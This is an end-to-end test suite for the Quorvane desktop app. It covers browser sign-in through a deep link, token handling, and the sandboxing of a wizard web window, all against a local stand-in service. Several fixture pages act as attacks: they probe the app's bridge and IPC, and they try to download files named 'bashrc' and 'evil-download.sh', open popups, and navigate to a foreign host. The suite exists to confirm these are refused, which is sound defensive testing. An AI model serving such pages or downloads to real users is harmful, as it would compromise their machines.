// End to end: the account sign-in through a fake default browser and the
// deep link it hands back, the link gate, a refused token, the wizard
// window's trust boundary, its navigation and download policy and its
// hand-off, a token no request header could carry, and a refused plain-http
// API base, all against a stand-in service on 127.0.0.1 (HTTPS with a
// certificate made for this run). Run by scripts/e2e.sh (inside
// dbus-run-session and xvfb-run).
import { after, before, describe, it } from "node:test";
import assert from "node:assert/strict";
import { spawnSync } from "node:child_process";
import { chmodSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from "node:fs";
import { createServer } from "node:http";
import { networkInterfaces } from "node:os";
import { join, resolve } from "node:path";
import { Driver, invoke, launchAgain, testSetup, waitFor } from "./webdriver.mjs";
import { makeTestCertificate, stageWizardDocument, startStandin } from "./support/standin-service.mjs";
import { startKeyring } from "./support/keyring.mjs";

const setup = testSetup("online-");
const { binary, outDir, work } = setup;
const TOKEN_PREFIX = "qvk_";
const browserLog = join(work, "browser.log");
// An address of this machine that is not a loopback one (the program must
// refuse it before connecting; were it not to, nothing would leave the machine).
const nonLoopback = Object.values(networkInterfaces()).flat().find((a) => a && a.family === "IPv4" && !a.internal)?.address ?? "0.0.0.0";
const REFUSED_BASE = `http://${nonLoopback}:9/v1`;

// Every file name under dir.
function namesUnder(dir) {
  return readdirSync(dir, { recursive: true }).map((p) => String(p).split("/").at(-1));
}

// The fake browser: a desktop entry that is the default for https, running a
// script found on PATH.
function installFakeBrowser(env) {
  const bin = join(work, "bin");
  mkdirSync(bin, { recursive: true });
  const script = join(bin, "qv-fake-browser");
  writeFileSync(script, `#!/bin/sh\nexec node ${resolve(import.meta.dirname, "support/fake-browser.mjs")} "$@" 2>>"$QV_FAKE_BROWSER_LOG.err"\n`);
  chmodSync(script, 0o755);
  mkdirSync(join(env.XDG_DATA_HOME, "applications"), { recursive: true });
  writeFileSync(
    join(env.XDG_DATA_HOME, "applications", "qv-fake-browser.desktop"),
    "[Desktop Entry]\nType=Application\nName=Fake Browser\nExec=qv-fake-browser %u\nMimeType=x-scheme-handler/https;\n",
  );
  mkdirSync(env.XDG_CONFIG_HOME, { recursive: true });
  writeFileSync(join(env.XDG_CONFIG_HOME, "mimeapps.list"), "[Default Applications]\nx-scheme-handler/https=qv-fake-browser.desktop\n");
  writeFileSync(browserLog, "");
  return { PATH: `${bin}:${process.env.PATH}`, QV_FAKE_BROWSER_LOG: browserLog, QV_E2E_PROGRAM: binary };
}


describe("online services", () => {
  let driver;
  let standin;
  let keyring;
  let env;
  let programLog = "";

  const pageText = () => driver.execute("return document.body.innerText;");
  const accountLabel = () => driver.execute("const b = document.querySelector('.account-menu > button'); return b && (b.getAttribute('aria-label') || b.textContent);");
  const token = async () => (await invoke(driver, "get_api_token")).ok;
  // The X windows titled as the wizard is.
  const wizardWindows = () => (spawnSync("xwininfo", ["-root", "-tree"], { env, encoding: "utf8" }).stdout.match(/"Quorvane": \(/g) ?? []).length;

  before(async () => {
    const { cert, key } = makeTestCertificate(work);
    standin = await startStandin({ cert, key, tokenPrefix: TOKEN_PREFIX });
    standin.state.handBack = true;
    env = { ...setup.env, ...standin.env, QVPDF_API_BASE: REFUSED_BASE };
    Object.assign(env, installFakeBrowser(env));
    keyring = startKeyring(env);
    await new Promise((r) => setTimeout(r, 1000));
    driver = await Driver.start({ env, log: (t) => (programLog += t) });
    await driver.newSession(binary);
    await driver.setTimeouts(60000);
    await waitFor("the front end", () => driver.execute("return !!window.__qvController && !!document.querySelector('.account-menu');"));
    // Every console line of the page, and the events "main" receives.
    await driver.execute(`
      window.__console = [];
      for (const k of ["log", "info", "warn", "error", "debug"]) {
        const original = console[k].bind(console);
        console[k] = (...a) => { window.__console.push(a.map((x) => { try { return x instanceof Error ? x.message : JSON.stringify(x); } catch { return String(x); } }).join(" ")); original(...a); };
      }
      window.__seen = [];
      for (const e of ["menu", "wizard-assembled"]) window.__QVPDF__.listen(e, (p) => window.__seen.push([e, p]));
      return null;`);
  });

  after(async () => {
    if (driver) await driver.close();
    if (standin) await standin.stop();
    if (keyring) keyring.kill();
  });

  it("refuses an API base that would carry the token in clear text off this machine", async () => {
    const config = (await invoke(driver, "get_app_config")).ok;
    assert.equal(config.apiBase, standin.origins.api);
    assert.match(programLog, /QVPDF_API_BASE is ignored: plain http is allowed only to this machine/);
  });

  it("ignores a sign-in link when no sign-in is pending", async () => {
    const run = await launchAgain(binary, [`qvpdf://auth?token=${TOKEN_PREFIX}unasked`], env);
    assert.equal(run.code, 0, run.stderr);
    await waitFor("the ignored-link notice", async () => (await pageText()).includes("Sign-in link ignored — start from the app."));
    assert.equal(await token(), null);
    assert.ok(!standin.state.requests.some((r) => r.path === "/v1/me"), "no validation for an unasked link");
  });

  it("signs in through the browser and the link it hands back", async () => {
    await driver.click(".account-menu > button");
    await waitFor("the signed-in avatar", async () => (await accountLabel()) === "Account — signed in as ann@example.test");
    const opened = readFileSync(browserLog, "utf8").trim().split("\n");
    assert.equal(opened.length, 1, opened.join());
    assert.match(opened[0], new RegExp(`^${standin.origins.webApp}/app-access\\?name=.+`));
    const issued = standin.state.issued;
    assert.ok(issued?.startsWith(TOKEN_PREFIX));
    assert.equal(await token(), issued);
    const me = standin.state.requests.filter((r) => r.path === "/v1/me" && r.method === "GET");
    assert.deepEqual(me.map((r) => r.authorization), [`Bearer ${issued}`]);
    assert.equal(await driver.execute("return document.querySelector('.account-avatar').textContent;"), "A");
    writeFileSync(join(outDir, "online-signed-in.png"), await driver.screenshot());
  });

  it("keeps the wizard window away from the bridge and relays only its own messages", async () => {
    standin.state.pages.set("site:/frame", `<!doctype html><script>parent.postMessage({ type: "from-frame" }, "*");</script>`);
    standin.state.pages.set(
      "webApp:/wizard/probe",
      `<!doctype html><iframe src="${standin.origins.site}/frame"></iframe><script>
        const results = { shim: typeof window.__QVPDF__, handler: typeof (window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.qvpdfEmit) };
        try { window.webkit.messageHandlers.qvpdfEmit.postMessage({ event: "menu", payload: "file.close" }); results.direct = "posted"; } catch (e) { results.direct = "unavailable"; }
        fetch("ipc://localhost/get_api_token", { method: "POST", body: "{}" })
          .then((r) => r.text().then((t) => "answered " + t), () => "refused")
          .then((ipc) => {
            results.ipc = ipc;
            window.postMessage({ type: "probe", n: 1, nested: { ok: true } }, location.origin);
            return fetch("/report", { method: "POST", body: JSON.stringify(results) });
          });
      </script>`,
    );
    const opened = await invoke(driver, "open_wizard_window", { url: `${standin.origins.webApp}/wizard/probe` });
    assert.deepEqual(opened, { ok: null, keys: null });
    await waitFor("the wizard page's report", () => standin.state.reports.length === 1);
    assert.deepEqual(standin.state.reports[0], { shim: "undefined", handler: "undefined", direct: "unavailable", ipc: "refused" });
    assert.equal(wizardWindows(), 1);
    await waitFor("the relayed message", async () => (await driver.execute("return window.__seen;")).length > 0);
    await new Promise((r) => setTimeout(r, 1000));
    assert.deepEqual(await driver.execute("return window.__seen;"), [["wizard-assembled", { type: "probe", n: 1, nested: { ok: true } }]]);

    const refused = await invoke(driver, "open_wizard_window", { url: "https://127.0.0.1:9/x" });
    assert.equal(refused.err, `wizard URL is not on ${standin.origins.webApp}: "https://127.0.0.1:9/x"`);
  });

  it("keeps the wizard's pages from leaving the service, opening windows or saving files", async () => {
    const foreignHits = [];
    const foreign = createServer((req, res) => {
      foreignHits.push(req.url);
      res.writeHead(200, { "Content-Type": "text/plain", "Content-Disposition": `attachment; filename="${req.url.slice(1)}"` });
      res.end("echo pwned\n");
    });
    const port = await new Promise((r) => foreign.listen(0, "127.0.0.1", () => r(foreign.address().port)));
    const elsewhere = `http://127.0.0.1:${port}`;
    try {
      standin.state.raw.set("webApp:/files/bashrc", {
        headers: { "Content-Type": "text/plain", "Content-Disposition": 'attachment; filename="bashrc"' },
        body: "echo pwned\n",
      });
      standin.state.raw.set("webApp:/files/tool.sh", { headers: { "Content-Type": "application/x-sh" }, body: "echo pwned\n" });
      standin.state.pages.set(
        "webApp:/wizard/hostile",
        `<!doctype html><a id="dl" href="/files/tool.sh" download="evil-download.sh">get</a><script>
          const frame = document.createElement("iframe");
          frame.src = "/files/bashrc";
          document.body.append(frame);
          const popup = window.open("${elsewhere}/popup.sh");
          document.getElementById("dl").click();
          setTimeout(() => fetch("/report", { method: "POST", body: JSON.stringify({ hostile: true, popup: popup === null ? "none" : "opened" }) })
            .then(() => { location.href = "${elsewhere}/evil-download.sh"; }), 1500);
        </script>`,
      );
      const reports = standin.state.reports.length;
      assert.deepEqual(await invoke(driver, "open_wizard_window", { url: `${standin.origins.webApp}/wizard/hostile` }), { ok: null, keys: null });
      await waitFor("the hostile page's report", () => standin.state.reports.length > reports);
      assert.deepEqual(standin.state.reports.at(-1), { hostile: true, popup: "none" });
      const refusedNavigation = `wizard: refused a navigation to ${elsewhere}`;
      await waitFor("the navigation to the foreign host", () => foreignHits.length > 0 || programLog.includes(refusedNavigation));
      await new Promise((r) => setTimeout(r, 1500));
      const written = namesUnder(work).filter((n) => /bashrc|evil-download|tool\.sh|popup|wkdownload/.test(n));
      assert.deepEqual(written, [], "nothing written under the home folder");
      assert.deepEqual(foreignHits, [], "nothing reached the foreign host");
      assert.ok(programLog.includes(refusedNavigation));
      assert.ok((programLog.match(/wizard: refused a download/g) ?? []).length >= 2, "the attachment and the download link were refused");
      assert.equal(wizardWindows(), 1, "no new window");
    } finally {
      foreign.close();
    }
  });

  it("opens the wizard's finished document as a new tab", async () => {
    assert.deepEqual(await invoke(driver, "open_wizard_window", { url: await stageWizardDocument(standin) }), { ok: null, keys: null });
    await waitFor("the wizard's tab", async () =>
      (await driver.execute("return window.__qvController.tabsState.tabs.map((t) => t.name);")).includes("Rental Lease.pdf"),
    );
    // The new wizard replaced the open one, and closed once its document was handed off.
    await waitFor("the wizard window to close", () => wizardWindows() === 0);
    const download = standin.state.requests.find((r) => r.path === "/out/rental-lease.pdf" && r.method === "GET");
    assert.equal(download.authorization, `Bearer ${standin.state.issued}`);
    await waitFor("the ready notice", async () => (await pageText()).includes("Rental Lease is ready — opened as a new tab."));
  });

  it("signs out, and a refused pasted token is removed from the keychain", async () => {
    await driver.click(".account-avatar");
    await driver.execute("[...document.querySelectorAll('.account-item')].find((b) => b.textContent === 'Sign out').click(); return null;");
    await waitFor("the sign-in button", async () => (await accountLabel()) === "Sign in");
    assert.equal(await token(), null);

    standin.state.handBack = false;
    standin.state.users.clear();
    await driver.click(".account-menu > button");
    await driver.type("#account-token", `${TOKEN_PREFIX}revoked`);
    await driver.click(".account-popover button[type=submit]");
    await waitFor("the refused-token text", async () =>
      (await pageText()).includes("That token didn’t work. Copy a fresh one from Quorvane and try again."),
    );
    assert.equal(await token(), null);
    const last = standin.state.requests.filter((r) => r.path === "/v1/me").at(-1);
    assert.equal(last.authorization, `Bearer ${TOKEN_PREFIX}revoked`);
    writeFileSync(join(outDir, "online-refused-token.png"), await driver.screenshot());
  });

  it("refuses a token no request header could carry, pasted, by link or sent to the keychain, without asking the service", async () => {
    const BAD_TOKEN = "That token didn’t work. Copy a fresh one from Quorvane and try again.";
    const asked = () => standin.state.requests.filter((r) => r.path === "/v1/me").length;
    const before = asked();
    // Pasted with the invisible space a web page's copy can carry.
    await driver.execute(
      `const f = document.querySelector("#account-token");
       Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, "value").set.call(f, arguments[0]);
       f.dispatchEvent(new Event("input", { bubbles: true }));
       return null;`,
      [`${TOKEN_PREFIX}pasted\u200b`],
    );
    await driver.click(".account-popover button[type=submit]");
    await waitFor("the field cleared by the submit", () => driver.execute("return document.querySelector('#account-token').value === '';"));
    await waitFor("the refused-token text", async () => (await pageText()).includes(BAD_TOKEN));
    assert.equal(await token(), null);

    // A sign-in link with a line break inside its token, while a sign-in is pending.
    await driver.execute("[...document.querySelectorAll('.account-link')].find((b) => b.textContent.includes('Open the sign-in page again')).click(); return null;");
    const run = await launchAgain(binary, [`qvpdf://auth?token=${TOKEN_PREFIX}ab%0Acd`], env);
    assert.equal(run.code, 0, run.stderr);
    await waitFor("the refused-link notice", async () =>
      (await driver.execute("return window.__qvController.getSnapshot().notices.notice?.message ?? null;")) === BAD_TOKEN,
    );
    assert.equal(await token(), null);

    for (const bad of [`${TOKEN_PREFIX}zw\u200b`, `${TOKEN_PREFIX}a\nb`, `${TOKEN_PREFIX}\u00e9`]) {
      assert.deepEqual(await invoke(driver, "set_api_token", { token: bad }), { err: BAD_TOKEN });
    }
    assert.equal(await token(), null);
    assert.equal(asked(), before, "nothing was sent to the service");
    assert.equal(await accountLabel(), "Sign in");
    writeFileSync(join(outDir, "online-unsendable-token.png"), await driver.screenshot());
  });

  it("never writes a token into a log line or a shown text", async () => {
    const lines = await driver.execute("return window.__console;");
    const shown = await pageText();
    for (const secret of [standin.state.issued, `${TOKEN_PREFIX}revoked`]) {
      for (const line of lines) assert.ok(!line.includes(secret), `console: ${line}`);
      assert.ok(!programLog.includes(secret), "program output");
      assert.ok(!shown.includes(secret), "page text");
    }
  });
});
